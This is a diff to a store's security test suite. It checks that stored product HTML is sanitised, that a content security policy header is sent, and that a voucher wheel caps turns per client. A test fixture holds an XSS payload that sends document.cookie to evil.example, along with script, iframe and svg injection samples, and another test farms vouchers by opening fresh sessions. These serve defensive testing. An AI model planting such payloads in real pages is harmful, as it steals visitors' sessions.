@@ -2,6 +2,7 @@
 // Attacks on the store, each tried first, and what the store does instead.
 import crypto from 'node:crypto';
 
+import { SPIN_TURNS_PER_ADDRESS } from '../StorePages';
 import { DEMO_EMAIL, DEMO_PASSWORD, StoreHarness, type Shopper } from './support/StoreHarness';
 
 type Json = Record<string, unknown>;
@@ -138,6 +139,48 @@ describe('requests of other origins', () => {
   });
 });
 
+describe('store HTML on the app’s origin', () => {
+  const STEAL = `<img src="x" onerror="fetch('https://evil.example/?'+document.cookie+localStorage.length)">`;
+
+  test('product and information pages keep the formatting of store HTML, never its scripts', async () => {
+    await start();
+    db().run('UPDATE products SET description_tr = ? WHERE id = 30', `<p>Güzel <b>bir</b> ürün</p>${STEAL}<script>alert(1)</script><a href="javascript:alert(2)">tıkla</a>`);
+    db().run('UPDATE information SET body_tr = ? WHERE id = 1', `<h2>Hakkımızda</h2>${STEAL}<iframe src="https://evil.example/"></iframe><svg onload="alert(3)"></svg>`);
+    for (const path of ['index.php?route=product/product&product_id=30', 'index.php?route=information/information&information_id=1']) {
+      const page = await store.raw(`${store.base}${path}`, '', {}, 'GET');
+      expect(page.status).toBe(200);
+      expect(page.text).not.toMatch(/onerror|onload|javascript:|<iframe|<svg|alert/i);
+      expect(page.text).not.toContain('evil.example');
+      expect(page.text).toMatch(/<p>Güzel <b>bir<\/b> ürün<\/p>|<h2>Hakkımızda<\/h2>/);
+    }
+  });
+
+  test('every answer carries the content policy: own scripts only, framed only by the store, no type guessing', async () => {
+    await start();
+    const visitor = await store.add(nobody, product(), 1);
+    const answers = [
+      await store.raw(`${store.base}index.php?route=product/product&product_id=30`, '', {}, 'GET'),
+      await store.raw(`${store.base}index.php?route=information/information&information_id=1`, '', {}, 'GET'),
+      await store.raw(`${store.base}/index.php?route=webservices/api&method=appSpinWin&version=1.8`, '', {}, 'GET'),
+      await store.raw(`${store.base}index.php?route=webservices/api&method=appGetPaymentMethods`, `session_data=${visitor.session}`, { 'content-type': 'application/x-www-form-urlencoded' }),
+      await store.raw(`${store.base}`, '', {}, 'GET'),
+      await store.call('appGetCartDetails', {}, visitor),
+    ];
+    for (const a of answers) {
+      expect(a.headers['content-security-policy']).toBe("script-src 'self'; frame-ancestors 'self'");
+      expect(a.headers['x-content-type-options']).toBe('nosniff');
+    }
+    // The wheel's page runs its script from the store's own origin.
+    const wheel = answers[2].text;
+    expect(wheel).not.toMatch(/<script>/);
+    const src = /<script src="([^"]+)"><\/script>/.exec(wheel)?.[1] ?? '';
+    expect(src.startsWith('/index.php?')).toBe(true);
+    const script = await store.raw(`${store.base}${src.slice(1)}`, '', {}, 'GET');
+    expect([script.status, script.contentType]).toEqual([200, 'text/javascript; charset=utf-8']);
+    expect(script.text).toContain('is_wheel_used');
+  });
+});
+
 describe('shared bag links', () => {
   test("a recipient's guest checkout stays out of the sharer's reach", async () => {
     await start();
@@ -181,14 +224,38 @@ describe('the wheel', () => {
       'content-type': 'application/x-www-form-urlencoded', ...(session ? { cookie: `OCSESSID=${session}` } : {}),
     });
 
-  test('gives nothing to anonymous turns and one turn a day to a shopper', async () => {
+  test('many fresh sessions from one client get a few turns a day, not a voucher each', async () => {
     await start();
     const before = Number(db().get('SELECT COUNT(*) AS n FROM vouchers')?.n);
-    for (let i = 0; i < 20; i++) expect((await spin()).json).toMatchObject({ segment: -1, code: '' });
-    const shopper = await store.add(nobody, product(), 1);
-    expect((await spin(shopper.session)).json.segment).toBeGreaterThanOrEqual(0);
-    for (let i = 0; i < 5; i++) expect((await spin(shopper.session)).json).toMatchObject({ segment: -1, code: '', message: expect.stringContaining('bugün') });
-    expect(Number(db().get('SELECT COUNT(*) AS n FROM vouchers')?.n)).toBeLessThanOrEqual(before + 1);
+    // Each bag may turn once: a client that makes itself a new one for every turn.
+    const turns = [];
+    for (let i = 0; i < 20; i++) turns.push((await spin((await store.add(nobody, product(), 1)).session)).json);
+    turns.push(...await Promise.all(Array.from({ length: 5 }, () => spin().then((a) => a.json))));
+    const taken = turns.filter((t) => Number(t.segment) >= 0);
+    expect(taken).toHaveLength(SPIN_TURNS_PER_ADDRESS);
+    for (const t of turns.slice(SPIN_TURNS_PER_ADDRESS)) expect(t).toMatchObject({ segment: -1, code: '', message: expect.stringContaining('bu bağlantıdan') });
+    expect(Number(db().get('SELECT COUNT(*) AS n FROM vouchers')?.n)).toBeLessThanOrEqual(before + SPIN_TURNS_PER_ADDRESS);
+  });
+
+  test('a first visit spins: it gets a session and a bag, and a won voucher serves that bag', async () => {
+    await start();
+    const first = await spin();
+    expect(first.json.segment).toBeGreaterThanOrEqual(0);
+    const visitor: Shopper = { session: String(first.json.session_data), email: '' };
+    expect(visitor.session).toMatch(/^[a-f0-9]{32}$/);
+    // The same bag turns once a day; so does a customer, whose turns count the bags that became theirs.
+    expect((await spin(visitor.session)).json).toMatchObject({ segment: -1, session_data: '', message: expect.stringContaining('bugün') });
+    expect((await store.call('appGetCartDetails', {}, visitor)).json).toMatchObject({ status: 'success', cart_id: visitor.session });
+    const customer = await store.signIn(visitor);
+    expect((await spin(customer.session)).json).toMatchObject({ segment: -1, message: expect.stringContaining('bugün') });
+    // A prize as such a turn makes it: bound to the new bag, and it goes along at sign-in.
+    const other = await spin();
+    const owner = `s:${String(other.json.session_data)}`;
+    db().run("INSERT INTO vouchers VALUES ('CARKILK', 'Çark', 'Wheel', NULL, 5000, 30000, '2099-01-01', 1, ?, 10000, 0)", owner);
+    const newcomer = await store.add({ session: String(other.json.session_data), email: '' }, product(40000), 1);
+    expect(newcomer.session).toBe(String(other.json.session_data));
+    const applied = await store.call('appApplyVoucher', { user_type: '', request_type: 'add_voucher', voucher: 'CARKILK' }, newcomer);
+    expect(applied.json).toMatchObject({ status: 'success', vouchers: [expect.objectContaining({ id: 'CARKILK', value: '-50,00 TL' })] });
   });
 
   test('a won voucher serves only its own bag, from a minimum, with a ceiling', async () => {
